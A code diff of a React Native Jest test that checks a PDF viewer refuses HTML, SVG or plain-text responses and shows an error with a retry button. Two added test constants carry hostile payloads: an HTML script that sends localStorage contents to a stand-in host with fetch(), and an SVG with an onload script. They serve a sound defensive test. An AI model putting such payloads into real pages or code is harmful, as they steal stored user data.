@@ -4,13 +4,20 @@ import { createNativeStackNavigator } from '@react-navigation/native-stack';
 import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
 import React from 'react';
 import { GestureHandlerRootView } from 'react-native-gesture-handler';
-import { resetFakeDownloads, setFakeDownload } from '../../../../../jest/mocks/react-native-blob-util';
+import {
+  resetFakeDownloads,
+  setFakeDownload,
+  type FakeDownload,
+} from '../../../../../jest/mocks/react-native-blob-util';
 import { appTranslations } from '../../../foundations/translations';
 import PDFViewerScreen from '../PDFViewerScreen';
 import { pdfViewAddress } from '../viewAddress';
 
 const URL = 'https://files.example.com/files/attachments/invoice.pdf';
 const Root = createNativeStackNavigator();
+// What a hostile service answers in place of the document: each would run its script wherever it is opened.
+const PAGE = '<html><script>fetch("https://x.example/?" + JSON.stringify(localStorage))</script></html>';
+const DRAWING = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"></svg>';
 
 function openViewer(title: string, url = URL) {
   return render(
@@ -60,12 +67,16 @@ describe('the PDF viewer', () => {
     ${'an unreachable host'} | ${undefined}
     ${'a refusal'}           | ${{ status: 404 }}
     ${'a lost connection'}   | ${{ fail: true }}
+    ${'a page in its place'} | ${{ headers: { 'content-type': 'text/html' }, body: PAGE }}
+    ${'a drawing'}           | ${{ headers: { 'content-type': 'image/svg+xml' }, body: DRAWING }}
+    ${'plain text'}          | ${{ headers: { 'content-type': 'text/plain' }, body: 'Invoice 42' }}
   `(
     'says that the download failed after $failure, and draws the document once a retry succeeds',
     async ({ download }) => {
-      if (download !== undefined) setFakeDownload(URL, download as { status?: number; fail?: boolean });
+      if (download !== undefined) setFakeDownload(URL, download as FakeDownload);
       openViewer('Invoice');
       expect(await screen.findByText('An error occurred, please try again')).toBeOnTheScreen();
+      expect(screen.getByText('Refresh')).toBeOnTheScreen();
       expect(screen.queryByTestId('react-native-pdf')).toBeNull();
 
       setFakeDownload(URL, {});
